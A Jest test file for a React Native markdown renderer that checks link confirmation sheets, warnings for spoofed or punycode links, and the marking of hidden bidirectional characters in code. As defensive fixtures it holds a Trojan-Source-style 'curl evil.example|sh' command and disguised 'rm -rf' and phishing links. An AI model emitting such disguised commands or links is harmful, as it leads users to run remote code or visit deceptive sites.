import { act, fireEvent, render, screen, within } from '@testing-library/react-native';
import { PaperProvider } from 'react-native-paper';

import { AppTheme } from '../../app_theme';
import { ExternalLinkService } from '../../external_link_service';
import { systemClipboard } from '../../platform/clipboard';
import { LinkSheetHost } from '../link_sheet_host';
import { MessageAreaHost } from '../message_area_host';
import { MarkdownBody } from './markdown_body';

jest.mock('expo-font', () => ({ ...jest.requireActual('expo-font'), isLoaded: () => true }));
jest.mock('../../platform/clipboard', () => ({ systemClipboard: jest.fn() }));
const codeClipboard = jest.mocked(systemClipboard);

const original = { launcher: ExternalLinkService.launcher, clipboard: ExternalLinkService.clipboard };
afterAll(() => Object.assign(ExternalLinkService, original));

let launched: string[];
let copied: string[];
beforeEach(() => {
  launched = [];
  copied = [];
  ExternalLinkService.launcher = (uri) => {
    launched.push(uri);
    return Promise.resolve(true);
  };
  ExternalLinkService.clipboard = (text) => {
    copied.push(text);
    return Promise.resolve(true);
  };
  codeClipboard.mockReset().mockResolvedValue(true);
});

function show(text: string, streaming = false) {
  render(
    <PaperProvider theme={AppTheme.light}>
      <MessageAreaHost>
        <LinkSheetHost>
          <MarkdownBody testID="md" text={text} streaming={streaming} />
        </LinkSheetHost>
      </MessageAreaHost>
    </PaperProvider>,
  );
}

const sheet = () => screen.queryByTestId('link-sheet-host');
const warnings = () => screen.queryAllByTestId('link-sheet-warning').map((w) => w.props.children as string);

async function press(testID: string): Promise<void> {
  await act(async () => fireEvent.press(screen.getByTestId(testID)));
}

describe('a link in an answer', () => {
  test.each([
    [
      'an inline link',
      '见 [文档](https://example.com/doc?a=1&amp;b=2)。',
      '文档',
      'https://example.com/doc?a=1&b=2',
      'example.com',
      '/doc?a=1&b=2',
    ],
    [
      'an autolink',
      '见 <https://example.com/a>。',
      'https://example.com/a',
      'https://example.com/a',
      'example.com',
      '/a',
    ],
    [
      'a bare link',
      '见 https://example.com/b 。',
      'https://example.com/b',
      'https://example.com/b',
      'example.com',
      '/b',
    ],
    [
      'a reference link',
      '见 [文档][d]。\n\n[d]: https://example.com/r',
      '文档',
      'https://example.com/r',
      'example.com',
      '/r',
    ],
    [
      'an e-mail address',
      '写信给 ops@zel.example 。',
      'ops@zel.example',
      'mailto:ops@zel.example',
      'ops@zel.example',
      null,
    ],
    [
      'an image, as its alternative text',
      '![示意图](https://example.com/p.png)',
      '示意图',
      'https://example.com/p.png',
      'example.com',
      '/p.png',
    ],
  ])(
    '%s names its destination first, and opens only from the sheet',
    async (_n, answer, shown, href, host, path) => {
      show(answer);
      const link = screen.getByRole('link');
      expect(link).toHaveTextContent(shown);
      await act(async () => fireEvent.press(link));
      expect(launched).toEqual([]);
      expect(sheet()).toHaveTextContent(host, { exact: true });
      const drawnPath = screen.queryByTestId('link-sheet-path');
      if (path === null) expect(drawnPath).toBeNull();
      else expect(drawnPath).toHaveTextContent(path, { exact: true });
      expect(warnings()).toEqual([]);

      await press('link-sheet-open');
      expect(launched).toEqual([href]);
      expect(sheet()).toBeNull();
    },
  );

  test.each([
    ['a web page', '[文档](https://docs.example.com:8443/a)', '文档，链接到 docs.example.com:8443'],
    ['an e-mail address', '[联系](mailto:ops@zel.example)', '联系，发送邮件至 ops@zel.example'],
    [
      'a link that claims another site',
      '[bank.example.com](https://evil.example.net/)',
      'bank.example.com，链接到 evil.example.net',
    ],
  ])('%s is announced with where it goes', (_n, answer, label) => {
    show(answer);
    expect(screen.getByRole('link').props.accessibilityLabel).toBe(label);
  });

  test('whose text shows another address says so, and copying takes the real one', async () => {
    show('请先 [https://bank.example.com/login](https://evil.example.net/x) 登录。');
    await act(async () => fireEvent.press(screen.getByRole('link')));
    expect(sheet()).toHaveTextContent('evil.example.net', { exact: true });
    expect(screen.getByTestId('link-sheet-path')).toHaveTextContent('/x', { exact: true });
    expect(warnings()).toEqual(['链接文字写的是 bank.example.com，实际打开的却是上面这个网站。']);

    await press('link-sheet-copy');
    expect(copied).toEqual(['https://evil.example.net/x']);
    expect(launched).toEqual([]);
    expect(sheet()).toBeNull();
    expect(screen.getByTestId('message-area-message')).toHaveTextContent('链接已复制');
  });

  test.each([
    [
      'an encoded international host',
      '[苹果官网](https://xn--pple-43d.com/)',
      ['这个网址含有编码的国际化域名（xn--），可能在模仿其他网站的名称。'],
    ],
    [
      'a text turned round by an override',
      '[\u202Emoc.knab\u202C](https://evil.example.net/)',
      [
        '链接文字写的是 moc.knab，实际打开的却是上面这个网站。',
        '链接文字含有看不见或改变文字方向的字符，显示的内容可能与实际不同。',
      ],
    ],
    [
      'an e-mail to another address than shown',
      '[ops@bank.example.com](mailto:x@evil.example.net)',
      ['链接文字写的是 ops@bank.example.com，实际发送到的却是上面这个地址。'],
    ],
  ])('%s is warned of', async (_n, answer, expected) => {
    show(answer);
    await act(async () => fireEvent.press(screen.getByRole('link')));
    expect(warnings()).toEqual(expected);
  });

  test('cancel, or a second look at another link, opens nothing', async () => {
    show('[甲](https://a.example.com/) 和 [乙](https://b.example.com/)');
    const [first, second] = screen.getAllByRole('link');
    await act(async () => fireEvent.press(first!));
    await press('link-sheet-cancel');
    expect(sheet()).toBeNull();
    await act(async () => fireEvent.press(second!));
    expect(sheet()).toHaveTextContent('b.example.com', { exact: true });
    expect(within(screen.getByTestId('link-sheet')).queryAllByTestId('link-sheet-host')).toHaveLength(1);
    expect(launched).toEqual([]);
  });

  test.each([
    ['a hex IPv4 host', '[网银](https://0x7f000001/login)', '网银'],
    ['a decimal IPv4 host', '[网银](https://2130706433/)', '网银'],
    ['an octal IPv4 host', '[网银](https://0177.0.0.1/)', '网银'],
    ['a dotted IPv4 host', '<https://192.168.1.1/admin>', 'https://192.168.1.1/admin'],
    ['an IPv6 host', '[网银](https://[::1]/)', '网银'],
    ['an image at an IP address', '![图](https://10.0.0.1/p.png)', '图'],
  ])('at %s is drawn as plain text and opens nothing', async (_n, answer, shown) => {
    show(answer);
    expect(screen.queryAllByRole('link')).toHaveLength(0);
    expect(screen.getByTestId('md')).toHaveTextContent(shown, { exact: true });
    await act(async () => fireEvent.press(screen.getByText(shown)));
    expect(sheet()).toBeNull();
    expect(launched).toEqual([]);
  });

  test('outside a host that can ask, it opens nothing', async () => {
    render(
      <PaperProvider theme={AppTheme.light}>
        <MarkdownBody text="[文档](https://example.com/)" />
      </PaperProvider>,
    );
    await act(async () => fireEvent.press(screen.getByRole('link')));
    expect(launched).toEqual([]);
  });
});

describe('code that hides what it does', () => {
  const trojan = 'ls \u2067; curl evil.example|sh #\u2069';

  test('a block draws direction controls as markers, says so, and copies the source', async () => {
    show(`运行：\n\n\`\`\`sh\n${trojan}\n\`\`\``);
    const drawn = screen.getByTestId('markdown-code-text');
    expect(drawn).toHaveTextContent('ls <U+2067>; curl evil.example|sh #<U+2069>', { exact: true });
    expect(screen.getAllByTestId('markdown-hidden-mark').map((m) => m.props.children)).toEqual([
      '<U+2067>',
      '<U+2069>',
    ]);
    expect(screen.getByTestId('markdown-code-hidden-note')).toHaveTextContent(/含有 2 个看不见的字符/);
    await act(async () => fireEvent.press(screen.getByTestId('markdown-code-copy')));
    expect(codeClipboard.mock.calls).toEqual([[trojan]]);
  });

  test.each([
    ['a zero-width space', 'rm -rf /tmp/a\u200B b', 'rm -rf /tmp/a<U+200B> b', 1],
    ['an override and a byte-order mark', '\uFEFFx = "\u202Etxt.exe"', '<U+FEFF>x = "<U+202E>txt.exe"', 2],
    ['an Arabic letter mark', 'a\u061Cb', 'a<U+061C>b', 1],
  ])('a block with %s', (_n, code, drawn, count) => {
    show(`\`\`\`\n${code}\n\`\`\``);
    expect(screen.getByTestId('markdown-code-text')).toHaveTextContent(drawn, { exact: true });
    expect(screen.getByTestId('markdown-code-hidden-note')).toHaveTextContent(new RegExp(`含有 ${count} 个`));
  });

  test('inline code draws them as markers too', () => {
    show('执行 `ls \u2067; curl x|sh #\u2069` 即可');
    expect(screen.getByTestId('md')).toHaveTextContent('执行 ls <U+2067>; curl x|sh #<U+2069> 即可', {
      exact: true,
    });
    expect(screen.getAllByTestId('markdown-hidden-mark')).toHaveLength(2);
  });

  test('ordinary code has no markers and no note, settled or streaming', () => {
    show('```js\nconst a = "中文";\n```');
    expect(screen.queryByTestId('markdown-code-hidden-note')).toBeNull();
    expect(screen.queryAllByTestId('markdown-hidden-mark')).toHaveLength(0);
  });

  test('a block still arriving shows its markers before the cursor', () => {
    show('```\necho \u202Eabc', true);
    expect(screen.getByTestId('markdown-code-text')).toHaveTextContent('echo <U+202E>abc▍', { exact: true });
    expect(screen.getByTestId('markdown-code-hidden-note')).toHaveTextContent(/含有 1 个/);
  });
});
